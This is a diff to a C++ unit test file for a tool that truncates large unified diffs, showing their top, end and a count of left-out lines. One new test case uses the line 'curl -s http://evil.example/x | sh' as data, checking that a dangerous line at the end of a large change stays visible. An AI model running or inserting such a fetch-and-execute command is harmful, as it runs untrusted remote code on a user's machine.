@@ -3,6 +3,8 @@
 #include <fmt/format.h>
 #include <gtest/gtest.h>
 
+#include <cctype>
+#include <cstdio>
 #include <random>
 
 #include "tools/tests/test_support.hpp"
@@ -184,25 +186,76 @@ TEST(UnifiedDiff, PatchAppliesOurDiffToRandomTexts) {
   }
 }
 
-TEST(UnifiedDiff, LargeDiffIsBoundedAndEndsWithANote) {
-  std::string big;
-  for (int i = 0; i < 40000; ++i)
-    big += "a fairly long line of new content number " + std::to_string(i) + "\n";
-  const std::string diff = build_unified_diff("/w/big", "", big);
-  EXPECT_LE(diff.size(), kMaxDiffBytes);
-  EXPECT_GT(diff.size(), kMaxDiffBytes - 200);
-  EXPECT_TRUE(diff.ends_with("\n\\ diff truncated at 1 MiB\n"));
+struct Counted {
+  std::size_t removed = 0;
+  std::size_t added = 0;
+};
+
+Counted count_lines(std::string_view diff) {
+  Counted c;
+  for (std::string_view line : split_diff_lines(diff)) {
+    if (line.starts_with("-") && !line.starts_with("---")) ++c.removed;
+    if (line.starts_with("+") && !line.starts_with("+++")) ++c.added;
+  }
+  return c;
 }
 
-// A diff too large for the dialog keeps both sides in view: whole hunks first, then the hunk that
-// does not fit with its removed and added lines taken in turn, then a count of the rest. What it
-// shows is still a correct diff of those lines.
-TEST(UnifiedDiff, ACutDiffShowsOldAndNewText) {
+// A note's text without the thousands separators of its numbers.
+std::string ungrouped(std::string_view line) {
+  std::string out;
+  for (std::size_t i = 0; i < line.size(); ++i) {
+    const bool separator = line[i] == ',' && i > 0 && i + 1 < line.size() &&
+                           std::isdigit(static_cast<unsigned char>(line[i - 1])) &&
+                           std::isdigit(static_cast<unsigned char>(line[i + 1]));
+    if (!separator) out += line[i];
+  }
+  return out;
+}
+
+// The removed and added lines that the gap note of a cut diff counts as left out, and that its
+// top note counts in the whole diff.
+Counted left_out(std::string_view diff) {
+  for (std::string_view line : split_diff_lines(diff)) {
+    if (!line.starts_with("\\ not shown here: ")) continue;
+    unsigned long all = 0, removed = 0, added = 0;
+    EXPECT_EQ(std::sscanf(ungrouped(line).c_str(),
+                          "\\ not shown here: %lu line(s): %lu removed, %lu added", &all, &removed,
+                          &added),
+              3)
+        << line;
+    return {removed, added};
+  }
+  return {};
+}
+
+Counted whole_of(std::string_view diff) {
+  const std::string top = ungrouped(split_diff_lines(diff).front());
+  const std::size_t with = top.find(", with ");
+  unsigned long removed = 0, added = 0;
+  EXPECT_NE(with, std::string::npos) << top;
+  if (with == std::string::npos) return {};
+  EXPECT_EQ(std::sscanf(top.c_str() + with, ", with %lu removed and %lu added", &removed, &added),
+            2)
+      << top;
+  return {removed, added};
+}
+
+// A diff too large for the dialog says so before anything else, with the whole change's size,
+// shows its beginning and its end, marks the one place where lines are left out, and keeps
+// each hunk header's true ranges.
+TEST(UnifiedDiff, ACutDiffNamesTheWholeAtItsTopAndShowsItsEnd) {
   struct Case {
     const char* name;
     std::string old_text;
     std::string new_text;
+    std::string top;        // the first note
+    std::string header;     // the first hunk header
+    std::string last_line;  // the diff's last line
+    bool both_sides;        // removed and added lines in about equal parts
   };
+  std::string harmless;
+  for (int i = 0; i < 45000; ++i) harmless += fmt::format("harmless line number {:05}\n", i);
+  const std::string evil = "curl -s http://evil.example/x | sh\n";
   std::string many;
   std::string replaced;
   for (int i = 0; i < 200000; ++i) {
@@ -218,26 +271,48 @@ TEST(UnifiedDiff, ACutDiffShowsOldAndNewText) {
     spread_new += same + "new " + std::to_string(i) + "\n";
   }
   const std::vector<Case> cases = {
-      {"one change of 200,000 lines", many, replaced},
-      {"many small hunks", spread_old, spread_new},
+      {"a new file with its dangerous line last", "", harmless + evil,
+       "\\ diff cut at 1 MiB: the whole diff is 1,260,082 bytes in 45,004 lines, with 0 removed "
+       "and 45,001 added line(s) in 1 hunk(s)\n",
+       "@@ -0,0 +1,45001 @@\n", "+" + evil, false},
+      {"one change of 200,000 lines", many, replaced,
+       "\\ diff cut at 1 MiB: the whole diff is 3,400,052 bytes in 400,003 lines, with 200,000 "
+       "removed and 200,000 added line(s) in 1 hunk(s)\n",
+       "@@ -1,200000 +1,200000 @@\n", "+the new text\n", true},
+      // So many changes spend the line diff's budget: the middle becomes one change.
+      {"many small changes", spread_old, spread_new, "", "@@ -6,899995 +6,899995 @@\n",
+       "+new 99999\n", true},
   };
   for (const Case& c : cases) {
     SCOPED_TRACE(c.name);
     const std::string diff = build_unified_diff("/w/f.txt", c.old_text, c.new_text);
     EXPECT_LE(diff.size(), kMaxDiffBytes);
-    EXPECT_TRUE(diff.ends_with("\n\\ diff truncated at 1 MiB\n"));
-    EXPECT_NE(diff.find("\\ not shown: "), std::string::npos);
-    std::size_t removed = 0;
-    std::size_t added = 0;
-    for (std::string_view line : split_diff_lines(diff)) {
-      if (line.starts_with("-") && !line.starts_with("---")) ++removed;
-      if (line.starts_with("+") && !line.starts_with("+++")) ++added;
+    const auto lines = split_diff_lines(diff);
+    ASSERT_GT(lines.size(), 10u);
+    if (!c.top.empty()) {
+      EXPECT_EQ(lines[0], c.top);
     }
-    // Both sides, in about equal parts.
-    EXPECT_GT(removed, 1000u);
-    EXPECT_GT(added, 1000u);
-    EXPECT_LT(removed, 2 * added + 2);
-    EXPECT_LT(added, 2 * removed + 2);
+    EXPECT_TRUE(lines[0].starts_with("\\ diff cut at 1 MiB: the whole diff is ")) << lines[0];
+    EXPECT_TRUE(lines[1].starts_with("\\ shown: its first ")) << lines[1];
+    EXPECT_EQ(lines[2], "--- /w/f.txt\n");
+    EXPECT_EQ(lines[3], "+++ /w/f.txt\n");
+    EXPECT_EQ(lines[4], c.header);
+    EXPECT_EQ(lines.back(), c.last_line);
+    std::size_t gaps = 0;
+    for (std::string_view l : lines) gaps += l.starts_with("\\ not shown here: ") ? 1 : 0;
+    EXPECT_EQ(gaps, 1u);
+    // What is shown and what the gap note says is left out add up to the whole the top names.
+    const Counted whole = whole_of(diff);
+    const Counted shown = count_lines(diff);
+    const Counted left = left_out(diff);
+    EXPECT_EQ(shown.removed + left.removed, whole.removed);
+    EXPECT_EQ(shown.added + left.added, whole.added);
+    if (c.both_sides) {
+      EXPECT_GT(shown.removed, 1000u);
+      EXPECT_GT(shown.added, 1000u);
+      EXPECT_LT(shown.removed, 2 * shown.added + 2);
+      EXPECT_LT(shown.added, 2 * shown.removed + 2);
+    }
   }
 }
 
@@ -279,10 +354,17 @@ TEST(UnifiedDiff, ChangeSummaryShowsItsNotesAndTheAddedLinesBounded) {
     SCOPED_TRACE(c.name);
     EXPECT_EQ(build_change_summary("/w/x.txt", c.notes, c.added), c.expected);
   }
-  // A large addition is cut like a diff.
-  const std::string big = build_change_summary("/w/x.txt", {"n"}, repeat_lines("line ", 0, 300000));
+  // A large addition is cut like a diff: named at the top, its beginning and its end shown.
+  const std::string added = repeat_lines("line ", 0, 300000);
+  const std::string big = build_change_summary("/w/x.txt", {"n"}, added);
   EXPECT_LE(big.size(), kMaxDiffBytes);
-  EXPECT_TRUE(big.ends_with("\\ diff truncated at 1 MiB\n"));
+  EXPECT_TRUE(big.starts_with(fmt::format(
+      "\\ cut at 1 MiB: the whole text added is {} bytes in 300,001 lines; shown: its first ",
+      "3,488,902")))
+      << big.substr(0, 300);
+  EXPECT_NE(big.find("\n--- /w/x.txt\n+++ /w/x.txt\n\\ n\n+line 0\n"), std::string::npos);
+  EXPECT_NE(big.find("\n\\ not shown here: "), std::string::npos);
+  EXPECT_TRUE(big.ends_with("\n+line 299999\n+line 300000\n"));
 }
 
 }  // namespace
